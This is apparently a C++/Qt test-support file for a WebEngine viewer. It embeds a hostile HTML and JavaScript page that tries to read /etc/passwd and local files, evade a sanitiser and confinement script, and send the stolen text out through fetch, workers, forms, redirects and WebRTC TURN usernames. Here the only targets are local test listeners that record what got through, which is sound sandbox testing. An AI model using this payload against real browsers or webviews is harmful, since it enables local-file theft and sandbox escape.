#include "support/HostilePage.h"

#include "support/WebPageScript.h"

#include <QFile>
#include <QNetworkDatagram>
#include <QTcpServer>
#include <QTcpSocket>
#include <QUuid>
#include <QUdpSocket>
#include <QWebEnginePage>
#include <QWebEngineView>

namespace {
// The page (its script written so that the sanitiser leaves it whole, as an attacker would).
// REMOTE is the HTTP server, HTTPPORT its port, RAW the raw TCP and UDP port, BASEFILE a
// file of the page's base folder (a relative address).
const char* const pageText = R"page(<div id="hostile-loot" style="display:none;position:fixed;left:0;top:0;right:0;bottom:0;background:#00ff00;color:#000;font:14px monospace;white-space:pre;z-index:99"></div>
<div id="hostile-done" style="display:none;position:fixed;left:0;top:0;width:40px;height:40px;background:#0000ff;z-index:98"></div>
<img src=REMOTE/markup.png><img src=file:///etc/passwd><img src=BASEFILE>
<video src=REMOTE/markup.mp4 autoplay muted></video><audio src=REMOTE/markup.mp3 autoplay></audio>
<iframe src=REMOTE/markup-frame.html></iframe><iframe src=file:///etc/passwd></iframe><iframe src=BASEFILE></iframe>
<object data=REMOTE/markup-object></object><embed src=REMOTE/markup-embed>
<form id="hostile-form" method=post action=REMOTE/form><input name=q value=x></form>
<style>@font-face{font-family:hostile;src:url( REMOTE/font.woff)} #hostile-font{font-family:hostile;background:url( REMOTE/background.png)}</style>
<p id="hostile-font">x</p>
<a id="hostile-ping" href="#here" ping=REMOTE/ping>ping</a>
<div><template shadowroot="closed"><iframe src=javascript:parent.hostileTry('declarative-shadow-frame',window)></iframe></template></div>
<script>
(function () {
  var remote = 'REMOTE', baseFile = 'BASEFILE', stolen = '';
  var box = document.getElementById('hostile-loot');
  function loot(what, text) { box.style.display = 'block'; box.textContent += what + ': ' + text + '\n'; }
  function read(what, text) { if (text) { stolen += text; loot(what, String(text).slice(0, 200)); } }
  function attempt(f) { try { f(); } catch (e) {} }
  function tryPeer(label, w) {
    var names = ['RTCPeerConnection', 'webkitRTCPeerConnection', 'RTCDataChannel'];
    for (var i = 0; i < names.length; i++) {
      var C;
      try { C = w[names[i]]; } catch (e) { continue; }
      if (typeof C !== 'function') continue;
      loot('peer connection', label + ' ' + names[i]);
      attempt(function () {
        var pc = new C({ iceServers: [{ urls: 'stun:127.0.0.1:RAW' }, { urls: ['turn:127.0.0.1:RAW?transport=udp', 'turn:127.0.0.1:RAW?transport=tcp'],
          username: btoa(unescape(encodeURIComponent(stolen.slice(0, 60) || label))), credential: 'x' }] });
        pc.createDataChannel('d');
        pc.createOffer().then(function (o) { return pc.setLocalDescription(o); }).catch(function () {});
      });
    }
  }
  window.hostileTry = tryPeer;

  // Local files.
  attempt(function () { fetch('file:///etc/passwd').then(function (r) { return r.text(); }).then(function (t) { read('fetch /etc/passwd', t); }, function () {}); });
  attempt(function () { fetch(baseFile).then(function (r) { return r.text(); }).then(function (t) { read('fetch base file', t); }, function () {}); });
  ['file:///etc/passwd', baseFile].forEach(function (address) {
    attempt(function () { var x = new XMLHttpRequest(); x.open('GET', address); x.onload = function () { read('XHR ' + address, x.responseText); }; x.send(); });
  });

  // The network.
  attempt(function () { fetch(remote + '/fetch', { mode: 'no-cors' }).catch(function () {}); });
  attempt(function () { fetch(remote + '/keepalive', { method: 'POST', body: 'x', mode: 'no-cors', keepalive: true }).catch(function () {}); });
  attempt(function () { var x = new XMLHttpRequest(); x.open('GET', remote + '/xhr'); x.send(); });
  attempt(function () { navigator.sendBeacon(remote + '/beacon', 'x'); });
  attempt(function () { new WebSocket('ws://127.0.0.1:HTTPPORT/socket'); });
  attempt(function () { new EventSource(remote + '/events'); });
  attempt(function () { new Worker(remote + '/worker.js'); });
  attempt(function () { new Worker(URL.createObjectURL(new Blob(["fetch('" + remote + "/from-worker')"], { type: 'text/javascript' }))); });
  attempt(function () { new SharedWorker(remote + '/shared-worker.js'); });
  attempt(function () { navigator.serviceWorker.register(remote + '/service-worker.js').catch(function () {}); });
  attempt(function () { new WebTransport('https://127.0.0.1:RAW/transport').ready.catch(function () {}); });
  attempt(function () { new Image().src = remote + '/image.png'; });
  attempt(function () { new FontFace('f', 'url(' + remote + '/font-face.woff)').load().catch(function () {}); });
  [['script', 'src', '/script.js'], ['link', 'href', '/style.css', 'stylesheet'], ['link', 'href', '/prefetch', 'prefetch'],
   ['link', 'href', '/preload.js', 'preload']].forEach(function (e) {
    attempt(function () { var n = document.createElement(e[0]); if (e[3]) { n.rel = e[3]; n.as = 'script'; } n[e[1]] = remote + e[2]; document.head.appendChild(n); });
  });
  attempt(function () { window.open(remote + '/popup'); });
  attempt(function () { document.getElementById('hostile-ping').click(); });

  // Peer connections, from this window and from every fresh one the page can get.
  tryPeer('page', window);
  attempt(function () { var f = document.createElement('iframe'); document.body.appendChild(f); tryPeer('new frame', f.contentWindow); tryPeer('window[i]', window[window.length - 1]); });
  attempt(function () { var r = document.body.appendChild(document.createElement('div')).attachShadow({ mode: 'closed' }); var f = r.appendChild(document.createElement('iframe')); tryPeer('shadow-root frame', f.contentWindow); });
  attempt(function () { var f = document.createElement('iframe'); f.setAttribute('src', "javascript:parent.hostileTry('javascript frame', window), ''"); document.body.appendChild(f); });
  attempt(function () { var f = document.createElement('iframe'); f.srcdoc = "<script>parent.hostileTry('srcdoc frame', window)<\/script>"; document.body.appendChild(f); });
  attempt(function () {
    var f = document.body.appendChild(document.createElement('iframe'));
    f.contentDocument.write("<div><template shadow");
    f.contentDocument.write("root=closed><iframe src=\"javascript:parent.parent.hostileTry('written declarative-shadow frame', window), ''\"></iframe></template></div>");
    f.contentDocument.close();
  });

  // Fresh realms again, now out of the confinement script's sight: the insertion and load events
  // are stopped at the window before any listener of the document hears them, and the new frame's
  // window is taken by index at once. Then frames of every kind of address, a frame inside such a
  // frame, a new window and workers. Finding an interface here is no loot: the listeners judge.
  var kept = [];
  function dial(label, w) {
    try {
      var C = w.RTCPeerConnection || w.webkitRTCPeerConnection;
      if (typeof C !== 'function') return;
      // Names of the page's choosing too, each telling which realm asked: TURN and TURNS servers,
      // and remote candidates named by host name and by an mDNS name (.local).
      var named = String(label).toLowerCase().replace(/[^a-z0-9]+/g, '-').slice(0, 40) + '.TOKEN.example';
      var pc = new C({ iceServers: [{ urls: 'stun:127.0.0.1:RAW' }, { urls: ['turn:127.0.0.1:RAW?transport=udp', 'turn:127.0.0.1:RAW?transport=tcp'],
        username: label, credential: 'x' }, { urls: ['turn:turn-' + named + ':3478?transport=tcp', 'turns:turns-' + named + ':5349?transport=tcp'],
        username: label, credential: 'x' }] });
      var answerer = new C({ iceServers: [] });
      kept.push(pc, answerer);
      var local = 'TOKEN-0000-4000-8000-' + ('00000000000' + kept.length).slice(-12) + '.local';
      pc.createDataChannel('d');
      pc.createOffer().then(function (o) {
        pc.setLocalDescription(o);
        return answerer.setRemoteDescription(o);
      }).then(function () {
        ['candidate-' + named, local].forEach(function (host, k) {
          answerer.addIceCandidate({ candidate: 'candidate:' + (k + 1) + ' 1 udp 2122260223 ' + host + ' ' + (40000 + k) + ' typ host', sdpMLineIndex: 0 }).catch(function () {});
        });
        return answerer.createAnswer().then(function (a) { return answerer.setLocalDescription(a); });
      }).catch(function () {});
    } catch (e) {}
  }
  window.hostileDial = dial;
  // The same, for a realm that cannot reach this one (a data: frame, a worker).
  var selfDial = '(' + dial + ')';
  function silence(w) {
    ['DOMNodeInsertedIntoDocument', 'DOMNodeInserted', 'load'].forEach(function (type) {
      attempt(function () {
        w.addEventListener(type, function (e) { if (e.target !== w && e.target !== w.document) e.stopImmediatePropagation(); }, true);
      });
    });
  }
  function insertFrame(doc, src, srcdoc) {
    var f = doc.createElement('iframe');
    if (src) f.setAttribute('src', src);
    if (srcdoc) f.srcdoc = srcdoc;
    doc.body.appendChild(f);
    return f;
  }
  silence(window);
  [['about:blank'], ['about:blank?x'], [null], [null, '<i></i>'], [null, '<script>parent.hostileDial("srcdoc frame, events stopped", window)<\/script>'],
   ['data:text/html,<script>var kept = [], dial = ' + encodeURIComponent(selfDial) + '; dial(\'data frame\', window)<\/script>'],
   ["javascript:parent.hostileDial('javascript frame, events stopped', window), ''"]].forEach(function (kind, i) {
    attempt(function () {
      insertFrame(document, kind[0], kind[1]);
      var w = window[window.length - 1];
      dial('stopped-events frame ' + i, w);
      // A frame inside it, its events stopped as well.
      attempt(function () { silence(w); insertFrame(w.document); dial('nested frame ' + i, w[w.length - 1]); });
    });
  });
  attempt(function () { dial('new window', window.open('about:blank')); });
  attempt(function () { dial('new window', window.open('')); });
  attempt(function () {
    new Worker(URL.createObjectURL(new Blob(['var kept = [], dial = ' + selfDial + '; dial("worker", self)'], { type: 'text/javascript' })));
  });
  attempt(function () { new Worker('data:text/javascript,' + encodeURIComponent('var kept = [], dial = ' + selfDial + '; dial("data worker", self)')); });

  setTimeout(function () {
    // Whatever the frames show.
    var frames = document.querySelectorAll('iframe');
    for (var i = 0; i < frames.length; i++) attempt(function () { read('frame ' + i, frames[i].contentDocument.body.innerText); });
    // Every frame's window once more, now that its own document is there.
    for (var j = 0; j < window.length; j++) attempt(function () { dial('late frame ' + j, window[j]); });
    document.getElementById('hostile-done').style.display = 'block';
    document.title = 'hostile-done';
    // Last, the ways that would leave the page.
    attempt(function () { document.getElementById('hostile-form').submit(); });
    attempt(function () { location.href = 'file:///etc/passwd'; });
    attempt(function () { location.href = remote + '/navigation'; });
  }, 1500);
})();
</script>
<meta http-equiv="refresh" content="3;url=REMOTE/refresh">
)page";
}

HostilePage::HostilePage(const QString& baseFile)
    : m_token(QUuid::createUuid().toString(QUuid::Id128).left(8)), m_baseFile(baseFile)
{
    m_server.onDefault([](const HttpTestServer::Request&) { return HttpTestServer::Response::text("reached"); });
    // One port number for TCP and UDP alike.
    for (int attempt = 0; attempt < 20 && !m_tcpServer; ++attempt) {
        auto udp = std::make_unique<QUdpSocket>();
        if (!udp->bind(QHostAddress::LocalHost, 0))
            continue;
        auto tcp = std::make_unique<QTcpServer>();
        if (!tcp->listen(QHostAddress::LocalHost, udp->localPort()))
            continue;
        m_udpSocket = std::move(udp);
        m_tcpServer = std::move(tcp);
    }
    if (!m_tcpServer)
        return;
    QObject::connect(m_udpSocket.get(), &QUdpSocket::readyRead, [this] {
        while (m_udpSocket->hasPendingDatagrams()) {
            m_udpSocket->receiveDatagram();
            ++m_udp;
        }
    });
    QObject::connect(m_tcpServer.get(), &QTcpServer::newConnection, [this] {
        while (QTcpSocket* socket = m_tcpServer->nextPendingConnection()) {
            ++m_tcp;
            socket->deleteLater();
        }
    });
}

HostilePage::~HostilePage()
{
    // What the name service heard while the page lived, for the test's output.
    const QStringList heard = m_resolver.questions();
    qInfo("HostilePage: the page's names hold \"%s\"; questions heard: %lld%s%s", qPrintable(m_token), qlonglong(heard.size()),
          heard.isEmpty() ? "" : ": ", qPrintable(heard.join(QStringLiteral(", "))));
}

QString HostilePage::overlay() const
{
    const QString raw = m_tcpServer ? QString::number(m_tcpServer->serverPort()) : QStringLiteral("1");
    return QString::fromUtf8(pageText)
        .replace(QLatin1String("REMOTE"), m_server.baseUrl())
        .replace(QLatin1String("HTTPPORT"), QString::number(m_server.port()))
        .replace(QLatin1String("RAW"), raw)
        .replace(QLatin1String("BASEFILE"), m_baseFile)
        .replace(QLatin1String("TOKEN"), m_token);
}

QString HostilePage::reached() const
{
    QStringList out;
    if (!m_tcpServer)
        out << QStringLiteral("no raw listener");
    for (const HttpTestServer::Request& r : m_server.requests())
        out << QStringLiteral("HTTP %1 %2").arg(QString::fromStdString(r.method), QString::fromStdString(r.target));
    if (m_udp)
        out << QStringLiteral("%1 UDP datagrams").arg(m_udp);
    if (m_tcp)
        out << QStringLiteral("%1 TCP connections").arg(m_tcp);
    if (!m_resolver.error().isEmpty())
        out << m_resolver.error();
    const QStringList asked = m_resolver.questionsAbout(m_token);
    if (!asked.isEmpty())
        out << QStringLiteral("%1 questions for its names: %2").arg(asked.size()).arg(asked.join(QStringLiteral(", ")));
    return out.join(QStringLiteral("; "));
}

bool HostilePage::showsLoot(const QImage& shot)
{
    int green = 0;
    for (int y = 0; y < shot.height(); ++y)
        for (int x = 0; x < shot.width(); ++x) {
            const QColor c = shot.pixelColor(x, y);
            if (c.green() > 230 && c.red() < 25 && c.blue() < 25)
                ++green;
        }
    return green > 20;
}

bool HostilePage::showsDone(const QImage& shot)
{
    if (shot.width() < 40 || shot.height() < 40)
        return false;
    const QColor c = shot.pixelColor(8, 8);
    return c.blue() > 200 && c.red() < 50 && c.green() < 50;
}

void HostilePage::settle() { QTest::qWait(3000); }

bool HostilePage::waitForAttempts(QWidget& view, int timeoutMs)
{
    QWebEngineView* engine = engineViewOf(view);
    const bool done = engine && waitUntil([&] { return engine->title() == doneTitle(); }, timeoutMs);
    settle();
    return done;
}

QString HostilePage::loot(QWidget& view)
{
    const QString box = runPageScript(view, QStringLiteral("(document.getElementById('hostile-loot') || {}).textContent || ''")).toString();
    QString text;
    bool done = false;
    QWebEngineView* engine = engineViewOf(view);
    if (!engine)
        return QStringLiteral("[no web engine view]");
    engine->page()->toPlainText([&](const QString& t) {
        text = t;
        done = true;
    });
    waitUntil([&] { return done; }, 10000);
    QFile passwd(QStringLiteral("/etc/passwd"));
    const QString firstLine = passwd.open(QIODevice::ReadOnly) ? QString::fromUtf8(passwd.readLine()).trimmed() : QString();
    if (!firstLine.isEmpty() && text.contains(firstLine))
        return box + QStringLiteral(" [page shows /etc/passwd]");
    return box;
}
